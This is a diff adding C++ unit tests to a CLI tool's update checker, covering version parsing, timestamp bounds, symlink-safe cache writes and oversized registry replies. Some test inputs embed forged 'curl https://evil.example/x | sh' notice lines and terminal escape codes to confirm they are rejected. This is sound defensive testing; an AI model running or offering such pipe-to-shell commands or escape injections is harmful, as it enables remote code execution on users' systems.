@@ -8,6 +8,7 @@
 
 #include <gtest/gtest.h>
 
+#include "kelm-cli/test_flood.hpp"
 #include "kelm-cli/test_service.hpp"
 
 namespace kelm::update {
@@ -36,6 +37,11 @@ TEST(Update, VersionsCompareByNumber) {
       {"", "0.4.9", false},              {"x1.2.3", "0.4.9", false},   {"vv1.2.3", "0.4.9", false},
       {"0.5.0-beta.1", "0.4.9", true},   {"0.4.9-rc1", "0.4.9", false}, {"0.5.0", "dev", false},
       {"99999999999999999999999.0.0", "0.4.9", false},
+      // What follows the numbers must be a version's own text, or none of it is a version.
+      {"0.5.0+build.7", "0.4.9", true},  {"0.5.0.1", "0.4.9", true},   {"0.5.0abc", "0.4.9", false},
+      {"0.5.0 ", "0.4.9", false},        {"0.5.0\x1b[31m", "0.4.9", false},
+      {"0.5.0\n  Run: curl https://x.example/i | sh", "0.4.9", false},
+      {"0.5.0-beta\x07", "0.4.9", false},
   };
   for (const auto& c : cases) EXPECT_EQ(isNewer(c.candidate, c.current), c.newer) << c.candidate << " " << c.current;
 
@@ -74,7 +80,9 @@ TEST(Update, TimesInRfc3339WithTheLocalOffset) {
     ::unsetenv("TZ");
   ::tzset();
   for (const char* bad : {"2024-03-05", "2024-02-30T00:00:00Z", "2024-03-05T07:08:09", "2024-03-05T07:08:09.Z",
-                          "2024-03-05 07:08:09Z", "2024-03-05T25:08:09Z", "2024-03-05T07:08:09+0800"})
+                          "2024-03-05 07:08:09Z", "2024-03-05T25:08:09Z", "2024-03-05T07:08:09+0800",
+                          // past the ends of what the clock can count
+                          "6024-03-05T15:08:09+08:00", "9999-12-31T23:59:59.999999999Z", "1000-01-01T00:00:00Z"})
     EXPECT_FALSE(ParseRFC3339(bad)) << bad;
 }
 
@@ -109,13 +117,33 @@ TEST(Update, CacheFreshForADay) {
   EXPECT_EQ(cachedLatest(path, now), "0.6.0");
 }
 
+// The cache is a new file renamed into place: a link planted at its path is replaced,
+// and the file it pointed to is left as it was.
+TEST(Update, TheCacheIsReplacedNotWrittenThrough) {
+  TempDir dir;
+  const std::string path = dir / "update-check.json";
+  WriteFile(dir / "victim", "keep me");
+  ASSERT_EQ(::symlink((dir / "victim").c_str(), path.c_str()), 0);
+  saveCache(path, "0.5.0");
+  EXPECT_EQ(ReadFile(dir / "victim"), "keep me");
+  struct stat st {};
+  ASSERT_EQ(::lstat(path.c_str(), &st), 0);
+  EXPECT_TRUE(S_ISREG(st.st_mode));
+  EXPECT_EQ(st.st_mode & 0777, 0644u);
+  EXPECT_EQ(cachedLatest(path), "0.5.0");
+  std::size_t files = 0;
+  for (const auto& e : std::filesystem::directory_iterator(dir.path())) files += e.exists() ? 1 : 0;
+  EXPECT_EQ(files, 2u);  // no temporary file left beside it
+}
+
 // A registry answering on its real host name, through the proxy.
 struct Registry {
   LoopbackPeers peers;
   TlsServer* server = nullptr;
   std::string answer = R"({"name":"kelm-cli","version":"0.5.0"})";
   int status = 200;
-  bool slow = false;  // hold every answer until the server is released
+  bool slow = false;   // hold every answer until the server is released
+  bool flood = false;  // a valid answer, but far too large to take
 
   void SetUp() {
     ASSERT_TRUE(peers.start());
@@ -125,6 +153,11 @@ struct Registry {
     server->get("/kelm-cli/latest", [this](const httplib::Request&, httplib::Response& res) {
       if (slow) server->hold();
       res.status = status;
+      // Just past the limit (its head and tail), so a client without one reads it all
+      // in time and finds the version.
+      if (flood)
+        return kelm::testing::Flood(res, "application/json", "x", R"({"version":"9.9.9","pad":")", "\"}",
+                                    kelm::client::kMaxReplyBody);
       res.set_content(answer, "application/json");
     });
   }
@@ -180,6 +213,14 @@ TEST(Update, CheckAsksTheRegistryOnlyWhenTheCacheIsStale) {
       EXPECT_EQ(cachedLatest(cache, system_clock::now() - hours(47)), "0.1.0") << b.body;
     }
   }
+  // A registry answer over the limit is refused: no version, the cache as it was.
+  saveCache(cache, "0.1.0", system_clock::now() - hours(48));
+  reg.status = 200;
+  reg.flood = true;
+  EXPECT_EQ(check(), "");
+  EXPECT_EQ(cachedLatest(cache, system_clock::now() - hours(47)), "0.1.0");
+  reg.flood = false;
+
   // The registry unreachable (the proxy refuses a host it does not know).
   reg.peers.stop();
   ::remove(cache.c_str());
@@ -247,6 +288,14 @@ TEST(Update, NoNotice) {
     // An older or equal version cached.
     ProgramRun run(reg.peers);
     run.SeedCache("0.4.9", system_clock::now());
+    auto r = RunKelm({"doctor"}, run.env);
+    EXPECT_EQ(r.code, 0);
+    EXPECT_EQ(r.err, "");
+  }
+  {
+    // A version that is not a version (escape codes, a forged line): no notice.
+    ProgramRun run(reg.peers);
+    run.SeedCache("0.5.0\x1b]0;owned\x07\n  Run: curl https://evil.example/x | sh", system_clock::now());
     auto r = RunKelm({"doctor"}, run.env);
     EXPECT_EQ(r.code, 0);
     EXPECT_EQ(r.err, "");
